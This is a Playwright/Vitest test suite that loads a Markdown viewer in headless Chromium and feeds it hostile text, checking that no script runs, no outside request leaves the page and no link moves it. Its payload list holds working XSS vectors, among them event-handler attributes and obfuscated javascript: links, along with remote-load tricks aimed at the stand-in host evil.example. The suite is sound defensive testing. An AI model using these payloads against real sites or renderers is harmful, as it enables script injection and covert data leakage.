// The Markdown view in a real browser page, fed hostile text: nothing in it runs, no request
// leaves the page's own origin, raw HTML of an untrusted text shows as text, and no link
// moves the page.
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { type Browser, chromium, type Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { CHROMIUM, type ServedPage, serveTestPage } from './testing/serve-page.js';

const HERE = path.dirname(fileURLToPath(import.meta.url));
const RUN = 'top.ran=(top.ran||0)+1';

const PAYLOADS: readonly (readonly [string, string])[] = [
  ['a script element', `<script>${RUN}</script>`],
  ['an image with onerror', `<img src="x" onerror="${RUN}">`],
  ['an SVG with onload', `<svg onload="${RUN}"><image href="https://evil.example/s.png"/></svg>`],
  ['a details element with ontoggle', `<details open ontoggle="${RUN}">x</details>`],
  ['a script link in Markdown', `[click](javascript:${RUN})`],
  ['a script link with odd case and a tab', `<a href="JaVa&#9;ScRiPt:${RUN}">click</a>`],
  ['a script link behind a control character', `[click](\u0001javascript:${RUN})`],
  ['a script link written with entities', `[click](&#106;avascript&colon;${RUN})`],
  ['a script autolink', `<javascript:${RUN}>`],
  ['a script reference link', `[click][r]\n\n[r]: javascript:${RUN}`],
  ['a vbscript link', '[click](vbscript:msgbox(1))'],
  ['an HTML data link', `[click](data:text/html,<script>${RUN}</script>)`],
  ['a remote image in Markdown', '![p](https://evil.example/md.png?secret=1)'],
  ['a remote reference image', '![p][i]\n\n[i]: //evil.example/ref.png'],
  ['a remote image in HTML', '<img src="//evil.example/html.png">'],
  ['a remote image behind a backslash', '<img src="/\\evil.example/bs.png">'],
  ['a remote image behind a tab', '<img src="ht&#9;tps://evil.example/tab.png">'],
  ['a remote image behind a vertical tab', '<img src="&#11;https://evil.example/vt.png">'],
  ['a remote source set', '<img src="a.png" srcset="a.png 1x, https://evil.example/set.png 2x">'],
  ['a remote picture source', '<picture><source srcset="//evil.example/pic.png"><img src="a.png"></picture>'],
  [
    'a remote video poster and track',
    '<video poster="https://evil.example/v.png"><track src="https://evil.example/t.vtt"></video>',
  ],
  ['a remote audio source', '<audio autoplay><source src="https://evil.example/a.mp3"></audio>'],
  ['an image input', '<input type="image" src="https://evil.example/input.png">'],
  [
    'a table background',
    '<table background="https://evil.example/bg.png"><tr><td background="https://evil.example/td.png">x</td></tr></table>',
  ],
  [
    'a style element and attribute',
    '<style>*{background:url(https://evil.example/css.png)}</style><p style="background:url(https://evil.example/inline.png)">x</p>',
  ],
  ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example/s.css">'],
  ['a base address', '<base href="https://evil.example/">\n\n![p](rel.png)'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/meta">'],
  [
    'an iframe, an object and an embed',
    '<iframe src="https://evil.example/f"></iframe><object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
  ],
  ['a form with a button', '<form action="https://evil.example/form"><button>go</button></form>'],
  [
    'a submit tied to a form by name',
    '<input type="submit" form="f" formaction="https://evil.example/fa" value="go">',
  ],
  ['a link with a ping', '<a href="https://ok.example/" ping="https://evil.example/ping">x</a>'],
  [
    'an image map',
    '<map name="m"><area shape="rect" coords="0,0,500,500" href="https://evil.example/area"></map><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="200" height="40">',
  ],
  ['HTML inside a code span', '`<img src="https://evil.example/code.png">`'],
  ['an HTML comment hiding a script', `<!-- --><script>${RUN}</script><!-- -->`],
];

describe.skipIf(!CHROMIUM)('Markdown in a real page (needs Chromium)', () => {
  let served: ServedPage | undefined;
  let browser: Browser;
  let page: Page;
  let base: string;
  const outside: string[] = [];
  const dialogs: string[] = [];
  const moves: string[] = [];
  let done: (() => void) | undefined;

  beforeAll(async () => {
    served = await serveTestPage(path.join(HERE, 'testing'), 'markdown-harness.html');
    base = served.base;
    browser = await chromium.launch({ executablePath: CHROMIUM, args: ['--no-sandbox'] });
    // A screen of two device pixels a point, so that a source set's 2x candidate is the one taken.
    page = await browser.newPage({ viewport: { width: 900, height: 700 }, deviceScaleFactor: 2 });
    await page.route('**/*', (route) => {
      const url = route.request().url();
      if (url === `${base}__done`) {
        done?.();
        return route.fulfill({ status: 204 });
      }
      if (url.startsWith(base)) return route.continue();
      outside.push(url);
      // As the application's windows answer a navigation away: the page stays where it is.
      return route.fulfill({ status: 204 });
    });
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    page.on('framenavigated', (frame) => {
      if (frame.url() !== base) moves.push(frame.url());
    });
    await page.goto(base);
    await page.waitForFunction(() => 'show' in globalThis);
  }, 120_000);

  afterAll(async () => {
    await browser?.close();
    await served?.close();
  });

  // Whatever the page asked for before the marker request reaches the route first.
  async function settle(): Promise<void> {
    const marker = new Promise<void>((resolve) => {
      done = resolve;
    });
    await page.evaluate(
      () =>
        new Promise<void>((resolve) =>
          requestAnimationFrame(() =>
            setTimeout(() => {
              void fetch('/__done');
              resolve();
            }, 50),
          ),
        ),
    );
    await marker;
  }

  it.each(PAYLOADS)(
    '%s: nothing runs, nothing is fetched from elsewhere, nothing moves the page',
    async (_name, source) => {
      for (const untrusted of [true, false]) {
        outside.length = 0;
        await page.evaluate(
          ([text, flag]) =>
            (globalThis as unknown as { show(s: string, u: boolean): void }).show(
              text as string,
              flag as boolean,
            ),
          [source, untrusted] as const,
        );
        for (const target of await page
          .locator('article a, article img, article input, article button, article details')
          .all()) {
          await target.click({ force: true, timeout: 2000 }).catch(() => undefined);
        }
        await settle();
        const ran = await page.evaluate(() => (globalThis as unknown as { ran?: number }).ran);
        const opened = await page.evaluate(() =>
          (globalThis as unknown as { harness: { calls: unknown[][] } }).harness.calls
            .filter((call) => call[0] === 'openExternal')
            .map((call) => call[1] as string),
        );
        const form = untrusted ? 'untrusted' : 'trusted';
        expect({ form, ran, dialogs, outside, moves, url: page.url() }).toEqual({
          form,
          ran: undefined,
          dialogs: [],
          outside: [],
          moves: [],
          url: base,
        });
        expect(
          opened.every((url) => /^https?:\/\//.test(url)),
          opened.join(' '),
        ).toBe(true);
      }
    },
  );

  it('a web link opens outside from a text link, a reference and an image map alike', async () => {
    const opened = () =>
      page.evaluate(() =>
        (globalThis as unknown as { harness: { calls: unknown[][] } }).harness.calls
          .filter((call) => call[0] === 'openExternal')
          .map((call) => call[1]),
      );
    outside.length = 0;
    const before = (await opened()).length;
    const image = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
    await page.evaluate(
      (source) => (globalThis as unknown as { show(s: string, u: boolean): void }).show(source, false),
      `[text](https://a.example/) [ref][r]\n\n[r]: https://b.example/\n\n<map name="m"><area shape="rect" coords="0,0,200,40" href="https://c.example/"></map><img src="${image}" usemap="#m" width="200" height="40">`,
    );
    await page.click('article a[href="https://a.example/"]');
    await page.click('article a[href="https://b.example/"]');
    await page.click('article img', { position: { x: 20, y: 20 } });
    await settle();
    expect((await opened()).slice(before)).toEqual([
      'https://a.example/',
      'https://b.example/',
      'https://c.example/',
    ]);
    expect({ outside, moves, url: page.url() }).toEqual({ outside: [], moves: [], url: base });
  });
});
